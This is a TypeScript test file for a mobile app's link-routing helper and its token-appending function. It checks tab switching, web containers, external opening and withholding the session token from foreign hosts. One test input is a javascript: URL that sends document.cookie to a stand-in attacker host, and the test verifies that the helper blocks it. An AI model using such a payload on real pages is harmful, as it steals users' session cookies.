import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest'
import { createTestPlatform, type TestPlatform } from '@/platform/testing'
import { getGlobalData, resetGlobalData } from './globalData'
import { appendToken, href } from './href'

const TABS = ['pages/index/index', 'pages/choice/choice', 'pages/user/news', 'pages/user/user']
const ROUTES = [...TABS, 'pages/book/book', 'pages/web/web', 'pages/web/full', 'pages/login/login']

vi.mock('@/platform/runtime', () => ({
  navigateTo: vi.fn(),
  switchTab: vi.fn(),
  isTabRoute: (route: string) => TABS.includes(route.replace(/^\//, '')),
  // the top page is the home tab, so "../x/y" means "pages/x/y"
  resolveRoute: (url: string) => {
    const [path] = url.split('?')
    const route = path.startsWith('../') ? `pages/${path.slice(3)}` : path.replace(/^\//, '')
    return ROUTES.includes(route) ? { route, query: {} } : null
  },
}))
const runtime = await import('@/platform/runtime')

const APP = 'http://127.0.0.1:5800'
let tp: TestPlatform
let undo: () => void

beforeEach(() => {
  vi.stubEnv('VITE_BASE_URL', '')
  vi.stubEnv('VITE_WEB_HOST', '/webhost')
  vi.stubEnv('VITE_GAME_HOST', 'https://game.example.net/')
  vi.stubEnv('VITE_SIBLING_STORE_URL', 'https://apps.example.com/sibling')
  vi.stubEnv('VITE_SIBLING_DOWNLOAD_URL', 'https://sibling.example.com/download')
  tp = createTestPlatform()
  undo = tp.install()
  resetGlobalData()
  getGlobalData().token = 'T1'
  vi.mocked(runtime.navigateTo).mockClear()
  vi.mocked(runtime.switchTab).mockClear()
})
afterEach(() => {
  undo()
  vi.unstubAllEnvs()
})

interface Want { push?: string; tab?: string; url?: string; opened?: string[] }

describe('href', () => {
  it.each<[string, { os?: 'ios' | 'android'; token?: string; tabFlag?: boolean; openFails?: boolean }, string, Want]>([
    ['an agreement page opens in the web container with the token',
      {}, `${APP}/act/info/14?`, { push: '/pages/web/web', url: `${APP}/act/info/14?token=T1` }],
    ['an address that holds "token" is stored unchanged',
      {}, `${APP}/act/x?token=old`, { push: '/pages/web/web', url: `${APP}/act/x?token=old` }],
    ['a "fullscreen" address opens the full-screen container',
      {}, `${APP}/gamehost/play?fullscreen=1`, { push: '/pages/web/full', url: `${APP}/gamehost/play?fullscreen=1&token=T1` }],
    ['the token goes before a "#"',
      {}, `${APP}/webhost/a#top`, { push: '/pages/web/web', url: `${APP}/webhost/a?token=T1#top` }],
    ['the game host is our own and gets the token',
      {}, 'https://game.example.net/g?x=1', { push: '/pages/web/web', url: 'https://game.example.net/g?x=1&token=T1' }],
    ['a foreign host gets no token',
      {}, 'https://evil.example/page', { push: '/pages/web/web', url: 'https://evil.example/page' }],
    ['an empty token is appended empty',
      { token: '' }, `${APP}/act/info/22?`, { push: '/pages/web/web', url: `${APP}/act/info/22?token=` }],
    ['"browser" opens outside without "/browser" and with the token',
      {}, `${APP}/browser/webhost/?version=1`, { opened: [`${APP}/webhost/?version=1&token=T1`] }],
    ['"browser" on a foreign host opens outside without a token',
      {}, 'https://evil.example/browser/x', { opened: ['https://evil.example/x'] }],
    ['"browser" + "tamrol" on iOS opens the sibling store page',
      { os: 'ios' }, `${APP}/browser/tamrol/app`, { opened: ['https://apps.example.com/sibling'] }],
    ['"browser" + "tamrol" on Android opens the address without "/browser/tamrol" and no token',
      { os: 'android' }, `${APP}/browser/tamrol/app`, { opened: [`${APP}/app`] }],
    ['a javascript: address holding "http" opens nothing',
      {}, 'javascript:fetch("http://evil.example/?c="+document.cookie)', {}],
    ['a data: address holding "http" opens nothing',
      {}, 'data:text/html,<a href="http://x">', {}],
    ['"tabbr" switches to the home tab',
      {}, '/pages/index/index?tabbr', { tab: '/pages/index/index' }],
    ['the tab flag switches to the user tab',
      { tabFlag: true }, '/pages/user/user', { tab: '/pages/user/user' }],
    ['a tab route without the flag still switches, never pushes',
      {}, '/pages/choice/choice', { tab: '/pages/choice/choice' }],
    ['the tab flag on a page that is no tab opens nothing',
      { tabFlag: true }, '/pages/book/book?bid=3', {}],
    ['a comic route opens the detail page',
      {}, '/pages/book/book?bid=42', { push: '/pages/book/book?bid=42' }],
    ['a relative route opens',
      {}, '../login/login', { push: '../login/login' }],
    ['a route not in the table opens nothing',
      {}, '/pages/nowhere/page', {}],
    ['"tamrol:" on iOS does nothing',
      { os: 'ios' }, 'tamrol://open?id=1', {}],
    ['"tamrol:" on Android opens the sibling app',
      { os: 'android' }, 'tamrol://open?id=1', { opened: ['tamrol://open?id=1'] }],
    ['"tamrol:" on Android falls back to the download page',
      { os: 'android', openFails: true }, 'tamrol://open?id=1', { opened: ['https://sibling.example.com/download'] }],
  ])('%s', (_name, setup, address, want) => {
    const g = getGlobalData()
    g.system = setup.os ?? 'android'
    if (setup.token !== undefined) g.token = setup.token
    if (setup.openFails) {
      // the sibling link fails, the download page opens
      let first = true
      tp.device.openOutside = (url) => {
        if (first) { first = false; return false }
        tp.device.opened.push(url)
        return true
      }
    }
    href(address, setup.tabFlag)
    const pushes = vi.mocked(runtime.navigateTo).mock.calls.map((c) => c[0])
    const tabs = vi.mocked(runtime.switchTab).mock.calls.map((c) => c[0])
    expect(pushes).toEqual(want.push ? [want.push] : [])
    expect(tabs).toEqual(want.tab ? [want.tab] : [])
    expect(tp.device.opened).toEqual(want.opened ?? [])
    expect(g.url).toBe(want.url ?? '')
  })
})

describe('appendToken', () => {
  it.each([
    ['no query', `${APP}/a`, `${APP}/a?token=T`],
    ['a query', `${APP}/a?b=1`, `${APP}/a?b=1&token=T`],
    ['a trailing "&"', `${APP}/a?b=1&`, `${APP}/a?b=1&token=T`],
    ['a token already', `${APP}/a?token=X`, `${APP}/a?token=X`],
    ['a foreign host', 'https://other.example/a', 'https://other.example/a'],
    ['a token needing encoding', `${APP}/a`, `${APP}/a?token=a%26b%3D`, 'a&b='],
  ])('%s', (_name, address, want, token = 'T') => {
    expect(appendToken(address, token)).toBe(want)
  })
})
